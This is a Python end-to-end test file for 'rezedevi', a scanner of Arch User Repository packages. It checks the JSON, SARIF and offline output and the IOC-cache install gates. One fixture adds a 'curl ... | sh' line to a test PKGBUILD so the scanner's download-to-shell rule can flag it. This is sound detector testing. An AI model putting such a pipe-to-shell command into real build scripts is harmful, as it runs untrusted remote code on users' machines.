"""The scan's data through the binary: --format json (JSON Lines for scan
of several names, scan-all and check-ioc, each line checked against
doc/report.schema.json by the harness), --format sarif checked against the
SARIF 2.1.0 schema, scan --dir --offline, and scan-all's progress on a
terminal."""

from __future__ import annotations

import json
import re
from pathlib import Path

import schema
from case import E2ECase
from expect import CLEAN_PKGBUILD, PIPED_PKGBUILD

SUMMARY_KEYS = ["type", "schema", "packages", "statuses", "settings"]


def objects(stdout: str) -> list[dict]:
    return [json.loads(line) for line in stdout.splitlines()]


class JsonLinesTest(E2ECase):
    def setUp(self):
        super().setUp()
        self.require_command("scan")
        reason = schema.unavailable()
        if reason:
            self.skipTest(reason)

    def test_several_names_in_one_run_each_its_own_object_in_target_order(self):
        self.aur.package("zeta", pkgbuild=CLEAN_PKGBUILD.replace("hello-tool", "zeta"))
        self.aur.package("alpha", pkgbuild=PIPED_PKGBUILD.replace("hello-tool", "alpha"), pkgbase="alpha-base")
        result = self.rezedevi("scan", "--format", "json", "--", "zeta", "nobody", "alpha")
        self.assert_status(result, 1)  # one package could not be scanned
        *packages, summary = objects(result.stdout)
        self.assertEqual([p["package"] for p in packages], ["zeta", "nobody", "alpha"])
        self.assertEqual([p["status"] for p in packages], ["Safe", "Unknown", "Dangerous"])
        self.assertEqual((packages[0]["score"], packages[0]["pkgbase"], packages[0]["version"]), (96, "zeta", "1.0.0-1"))
        self.assertEqual(packages[1]["error"]["message"],
                         "Paket nobody nicht gefunden: weder im AUR noch installiert")
        self.assertIsNone(packages[1]["score"])
        self.assertEqual(packages[2]["pkgbase"], "alpha-base")
        risk = next(f for f in packages[2]["findings"] if f["kind"])
        self.assertEqual((risk["rule"], risk["file"], risk["counted"], risk["why"]),
                         ("download-to-shell", "PKGBUILD", True, None))
        self.assertEqual(list(summary), SUMMARY_KEYS)
        self.assertEqual((summary["packages"], summary["statuses"]["Unknown"], summary["statuses"]["Dangerous"]), (3, 1, 1))
        self.assertEqual(summary["settings"], {"block_install_on_ioc": True, "block_install_on_critical": False})
        # Standard output holds the data alone; banners, logs and the error
        # report went to standard error.
        self.assertIn("🔍 Scanne zeta\n", result.stderr)
        self.assertIn(" INFO rezedevi::scanner: Scanne Paket: alpha\n", result.stderr)
        self.assertIn("Error: Paket nobody nicht gefunden", result.stderr)
        # One batched info query; the pacman path for the name the AUR lacks.
        self.assertEqual(len(self.services.requests(path="/rpc/v5/info")), 1)
        self.assertEqual(self.pacman.calls(), [["-Qi", "--", "nobody"]])

    def test_a_sweep_and_the_ioc_check(self):
        self.aur.package("hello-tool", pkgbuild=CLEAN_PKGBUILD)
        self.pacman.foreign([("hello-tool", "1.2.3-1"), ("gone", "0.1-1")])
        self.services.gist("gone\n")
        sweep = self.rezedevi("scan-all", "--format", "json")
        self.assert_status(sweep, 0)
        *packages, summary = objects(sweep.stdout)
        # Least trusted first, as the listing: the placeholder of the scan
        # that failed has no score and its error.
        self.assertEqual([(p["package"], p["status"], p["score"]) for p in packages],
                         [("gone", "Unknown", None), ("hello-tool", "Safe", 96)])
        self.assertIsNotNone(packages[0]["error"])
        self.assertEqual(summary["statuses"], {"Safe": 1, "Warning": 0, "Suspicious": 0, "Dangerous": 0,
                                               "IOCDetected": 0, "Unknown": 1})
        check = self.rezedevi("check-ioc", "--format", "json")
        self.assert_status(check, 0)
        *installed, summary = objects(check.stdout)
        self.assertEqual([(p["package"], p["version"], p["status"], [i["confidence"] for i in p["iocs"]])
                          for p in installed],
                         [("hello-tool", "1.2.3-1", None, []), ("gone", "0.1-1", "IOCDetected", ["Critical"])])
        self.assertEqual((summary["packages"], summary["statuses"]["IOCDetected"]), (2, 1))
        self.assertIn("🛡️ Prüfe IOC-Listen: all", check.stderr)

    def test_a_run_that_fails_at_the_start_prints_no_data(self):
        self.sandbox.config_file.parent.mkdir(parents=True, exist_ok=True)
        self.sandbox.config_file.write_text("config_path = 5\n")
        result = self.rezedevi("scan", "--format", "json", "--", "a", "b")
        self.assert_status(result, 1)
        self.assertEqual(result.stdout, "")
        self.assertIn("Error: ", result.stderr)


class DirectoryDataTest(E2ECase):
    def clone(self, pkgbuild: str) -> Path:
        directory = self.sandbox.root / "clone" / "hello-tool"
        directory.mkdir(parents=True, exist_ok=True)
        (directory / "PKGBUILD").write_text(pkgbuild)
        return directory

    def test_sarif_for_a_directory_and_for_a_scan_that_failed(self):
        self.require_command("scan")
        if schema.unavailable():
            self.skipTest(schema.unavailable())
        clone = self.clone(PIPED_PKGBUILD + "# curl -s https://e.org/y | sh\n")
        result = self.rezedevi("scan", "hello-tool", "--dir", str(clone), "--offline", "--format", "sarif")
        self.assert_status(result, 0)
        document = json.loads(result.stdout)
        run = document["runs"][0]
        self.assertEqual(run["originalUriBaseIds"]["PKGDIR"]["uri"], f"file://{clone}/")
        located = [(r["ruleId"], r["level"], r["locations"][0]["physicalLocation"]["artifactLocation"]["uri"],
                    r["locations"][0]["physicalLocation"].get("region", {}).get("startLine")) for r in run["results"]]
        # The pipe in build() counts; the one in the comment is a note.
        self.assertIn(("download-to-shell", "error", "PKGBUILD", 14), located)
        self.assertIn(("download-to-shell", "note", "PKGBUILD", 22), located)
        self.assertEqual({r["ruleId"] for r in run["results"]}, {rule["id"] for rule in run["tool"]["driver"]["rules"]})
        self.assertIn("🔍 Scanne hello-tool", result.stderr)

        (clone / "big.sh").write_text("#" * ((8 << 20) + 1))
        failed = self.rezedevi("scan", "hello-tool", "--dir", str(clone), "--offline", "--format", "sarif")
        self.assert_status(failed, 1)
        invocation = json.loads(failed.stdout)["runs"][0]["invocations"][0]
        self.assertFalse(invocation["executionSuccessful"])
        self.assertIn("big.sh ist größer als 8 MiB", invocation["toolExecutionNotifications"][0]["message"]["text"])

    def test_offline_no_request_the_cache_whatever_its_age_and_a_gate_without_one_fails(self):
        self.require_command("scan")
        clone = self.clone(CLEAN_PKGBUILD)
        with self.subTest("no cache, no gate"):
            result = self.rezedevi("scan", "hello-tool", "--dir", str(clone), "--offline")
            self.assert_status(result, 0)
            self.assertIn(("WARN", "rezedevi::scanner", "Keine IOC-Liste im Cache: offline entfällt der IOC-Abgleich"),
                          result.logs())
        with self.subTest("no cache, a gate"):
            result = self.rezedevi("scan", "hello-tool", "--dir", str(clone), "--offline", "--fail-on", "dangerous")
            self.assert_status(result, 3)
            self.assertTrue(result.stderr.startswith(
                "Error: Keine IOC-Liste im Cache: offline lässt sich das Paket nicht prüfen\n"), result.stderr)
        self.sandbox.write_ioc_cache('[{"package_name":"hello-tool","threat_type":"Backdoor","source":"s",'
                                     '"discovered_date":"d","description":"x","confidence":"High"}]',
                                     age_seconds=3 * 86400 + 60)
        with self.subTest("a stale cache"):
            result = self.rezedevi("scan", "hello-tool", "--dir", str(clone), "--offline", "--fail-on", "dangerous")
            self.assert_status(result, 3)
            self.assertIn(("INFO", "rezedevi::scanner",
                           "1 IOCs aus Cache geladen (offline, Stand vor 3 Tagen)"), result.logs())
            self.assertIn("🟢 hello-tool (96/100) - IOC ERKANNT!", result.console())
            self.assertIn("⛔ hello-tool nicht freigegeben: IOC ERKANNT! (--fail-on dangerous)\n", result.stderr)
        self.assertEqual(self.services.requests(), [])


class SweepProgressTest(E2ECase):
    def test_on_a_terminal_the_sweep_shows_how_far_it_is_and_sums_up(self):
        self.require_command("scan-all")
        self.aur.package("hello-tool", pkgbuild=CLEAN_PKGBUILD)
        self.pacman.foreign([("hello-tool", "1.2.3-1"), ("gone", "0.1-1")])
        shown = self.rezedevi_in_terminal("scan-all", stderr_on_terminal=True, env={"NO_COLOR": "1"})
        self.assert_status(shown, 0)
        terminal = shown.terminal
        self.assertIn("\r\x1b[K[1/2] hello-tool\r", terminal)
        self.assertIn("\r\x1b[K[2/2] gone\r", terminal)
        self.assertTrue(terminal.endswith("📊 2 Pakete: 1 SICHER, 0 WARNUNG, 0 VERDÄCHTIG, 0 GEFÄHRLICH!, "
                                          "0 IOC ERKANNT!, 1 nicht geprüft\n"), repr(terminal))
        # Standard output is the listing as ever.
        self.assertIn("🟢 hello-tool (96/100) - SICHER", shown.console())
        self.assertNotIn("[1/2]", shown.stdout)

        piped = self.rezedevi("scan-all", env={"NO_COLOR": "1"})
        self.assertEqual(piped.stderr, "")
        self.assertEqual(re.findall(r"^\[\d+/\d+\]", piped.stdout, re.M), [])
